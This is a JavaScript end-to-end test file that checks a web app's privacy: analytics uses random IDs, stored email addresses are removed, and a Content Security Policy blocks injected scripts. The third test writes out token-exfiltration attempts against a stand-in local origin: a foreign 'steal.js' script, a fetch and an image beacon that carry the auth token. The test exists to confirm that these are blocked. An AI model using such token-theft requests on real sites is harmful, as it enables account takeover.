// What the web build keeps to itself: analytics knows a person only by a random id the browser
// keeps for them, and the page's security policy stops a script that got in from running or
// sending anything away.
import assert from 'node:assert/strict';
import { createHash } from 'node:crypto';
import { describe, it } from 'node:test';

import {
  admin,
  appUrl,
  byTestId,
  journeySuite,
  login,
  MEMBER,
  newPage,
  PASSWORD,
  SERVICE_PORT,
  signIn,
  STATE_MS,
  takeViolation,
} from './harness.mjs';

// Another origin than the page's and the service's, on the service's own socket: anything the
// policy let through would show in the service's request log.
const FOREIGN = `http://localhost:${SERVICE_PORT}`;
const suite = journeySuite();

/**
 * A plain SHA-256 of the address behind a fixed prefix, as 64 hex digits. Whoever holds the
 * address can compute it again, so an id equal to it would still name the fan; the first journey
 * checks that the id is not this.
 */
const digestOf = (email) => createHash('sha256').update(`Tamblu:${email}`, 'utf8').digest('hex');
/**
 * The records live on window, so a reload starts them afresh. That is why the journeys below
 * expect a lone SignIn after a new login.
 */
const analyticsOf = (page) => page.evaluate(() => window.__corvalenRecords.analytics);
/**
 * The shape of a version 4 UUID in lower case: a 4 opens the third group, and 8, 9, a or b the
 * fourth. A bare hex digest has no hyphens and cannot match.
 */
const RANDOM_ID = /^[0-9a-f]{8}-[0-9a-f]{4}-4[0-9a-f]{3}-[89ab][0-9a-f]{3}-[0-9a-f]{12}$/;

describe('privacy journeys', () => {
  it('names the fan in analytics only by a random id, the same after a sign-out, another elsewhere', async () => {
    const page = await newPage(suite.browser);
    await page.goto(appUrl);
    await byTestId(page, 'login-forgot').tap();
    await byTestId(page, 'forgot-email').fill(MEMBER);
    await byTestId(page, 'forgot-submit').tap();
    await byTestId(page, 'forgot-confirmation').waitFor();
    await page.goBack();
    await byTestId(page, 'login-email').fill(MEMBER);
    await byTestId(page, 'login-password').fill(PASSWORD);
    await byTestId(page, 'login-submit').tap();
    await byTestId(page, 'tab-account').tap();
    await byTestId(page, 'account-status').waitFor();

    const records = await analyticsOf(page);
    assert.deepEqual(
      records.map(({ name }) => name),
      ['ForgotPassword', 'SignIn', 'GetUser'],
    );
    // An event carries the id under either user or email, so both are read, user first.
    const ids = records.map(({ params }) => params.user ?? params.email);
    assert.match(ids[0], RANDOM_ID);
    // Comparing with the first id repeated three times checks that the events agree before and
    // after the sign-in.
    assert.deepEqual(ids, [ids[0], ids[0], ids[0]]);
    assert.notEqual(ids[0], digestOf(MEMBER));
    // Support still finds the fan's crashes by the address.
    assert.deepEqual(await page.evaluate(() => window.__corvalenRecords.crashLog.attributes), [
      { name: 'email', value: MEMBER },
    ]);

    // Signed out and in again, after a reload: the same id.
    await byTestId(page, 'account-logout').tap();
    await login(page, MEMBER, PASSWORD);
    await byTestId(page, 'tab-account').waitFor();
    // Comparing the whole list also shows that the fresh page sent nothing but this sign-in; the
    // field is called email, yet holds the id.
    assert.deepEqual(await analyticsOf(page), [{ name: 'SignIn', params: { email: ids[0] } }]);
    assert.deepEqual(page.errors.map(String), []);
    await page.context().close();

    // Another browser is another device: another id.
    const elsewhere = await newPage(suite.browser);
    await login(elsewhere, MEMBER, PASSWORD);
    await byTestId(elsewhere, 'tab-account').waitFor();
    const [{ params }] = await analyticsOf(elsewhere);
    assert.match(params.email, RANDOM_ID);
    assert.notEqual(params.email, ids[0]);
    await elsewhere.context().close();
  });

  it('leaves no address in storage after a sign-out but the last login’s, moving one an earlier build kept', async () => {
    const page = await newPage(suite.browser);
    await page.goto(appUrl);
    await byTestId(page, 'login-email').waitFor();
    // How an earlier build kept the id: under the address itself.
    const earlier = '9b2e7c1a-4d3f-4a8b-9c6d-1e2f3a4b5c6d';
    // localStorage belongs to an origin, so the page has to be on the app before this write, and
    // the write has to come before the sign-in that looks the id up.
    await page.evaluate(
      ([email, id]) => localStorage.setItem('analyticsIds', JSON.stringify({ [email]: id })),
      [MEMBER, earlier],
    );
    await signIn(page);
    // The sign-in reports the planted id, so the app took over the old entry instead of drawing a
    // new id.
    assert.deepEqual(await analyticsOf(page), [{ name: 'SignIn', params: { email: earlier } }]);
    await byTestId(page, 'tab-account').tap();
    await byTestId(page, 'account-logout').tap();
    await byTestId(page, 'login-email').waitFor();

    // The one key left out is where the last login's address may stay; every other entry is
    // searched below.
    const stored = await page.evaluate(() => Object.entries(localStorage).filter(([key]) => key !== 'Tamblu-email'));
    assert.deepEqual(
      stored.filter(([, value]) => value.toLowerCase().includes(MEMBER)),
      [],
    );
    // The id itself has to survive the move: dropping the whole entry would satisfy the check
    // above but give the fan a new id. A pattern is enough, as the shape of the stored value is
    // left open.
    assert.match(Object.fromEntries(stored).analyticsIds, new RegExp(earlier));
    assert.deepEqual(page.errors.map(String), []);
    await page.context().close();
  });

  it('blocks a foreign script, an inline script and every way of sending the token away', async () => {
    const page = await newPage(suite.browser);
    await login(page, MEMBER, PASSWORD);
    await byTestId(page, 'tab-account').waitFor();
    // Marks the end of the service's log before anything is injected, so that the query at the end
    // sees later requests only.
    const before = (await admin('GET', '/requests?path=/__none__')).last;

    // The function runs inside the page and cannot see this module's constants, so they are handed
    // in as arguments.
    const outcome = await page.evaluate(
      async ([foreign, stateMs]) => {
        const token = localStorage.getItem('userToken');
        // An inline script fires neither event: a second tells it; a script file's event comes in time.
        const inject = (script, ms) =>
          new Promise((resolve) => {
            script.onload = () => resolve('loaded');
            script.onerror = () => resolve('refused');
            document.head.appendChild(script);
            // A promise settles once, so this timer changes nothing when a load or error event
            // came first.
            setTimeout(() => resolve('no event'), ms);
          });
        const foreignScript = document.createElement('script');
        foreignScript.src = `${foreign}/steal.js`;
        const inlineScript = document.createElement('script');
        inlineScript.textContent = 'window.__injected = true;';
        // A fetch also rejects for other reasons, such as a missing CORS header, so this refusal
        // proves little alone; the connect-src violation and the service's log below complete it.
        const sent = await fetch(`${foreign}/leak?t=${token}`).then(
          () => 'sent',
          () => 'refused',
        );
        // Setting src starts the request without any wait. Its outcome is read from the img-src
        // violation and the log, not from this object.
        const beacon = new Image();
        beacon.src = `${foreign}/pixel.gif?t=${token}`;
        // The fields are evaluated in order, so injectedRan is read only after the inline script
        // has had its second to run.
        return {
          foreignScript: await inject(foreignScript, stateMs),
          inlineScript: await inject(inlineScript, 1000),
          injectedRan: window.__injected === true,
          fetch: sent,
        };
      },
      [FOREIGN, STATE_MS],
    );

    assert.deepEqual(outcome, {
      foreignScript: 'refused',
      inlineScript: 'no event',
      injectedRan: false,
      fetch: 'refused',
    });
    // Each attempt must leave a violation under its own directive. The blocked address is compared
    // by its beginning, so a query after the path does not matter.
    for (const [directive, blocked] of [
      ['script-src-elem', `${FOREIGN}/steal.js`],
      ['script-src-elem', 'inline'],
      ['connect-src', `${FOREIGN}/leak`],
      ['img-src', `${FOREIGN}/pixel.gif`],
    ]) {
      await takeViolation(page, (v) => v.directive === directive && v.blocked.startsWith(blocked));
    }
    const { requests } = await admin('GET', `/requests?since=${before}`);
    assert.deepEqual(
      requests.filter((r) => /steal|leak|pixel/.test(r.path)),
      [],
      'the service heard of the injected requests',
    );
    // The app itself carries on.
    await byTestId(page, 'tab-home').tap();
    await byTestId(page, 'tab-account').tap();
    await byTestId(page, 'account-status').waitFor();
    assert.deepEqual(page.errors.map(String), []);
    await page.context().close();
  });
});
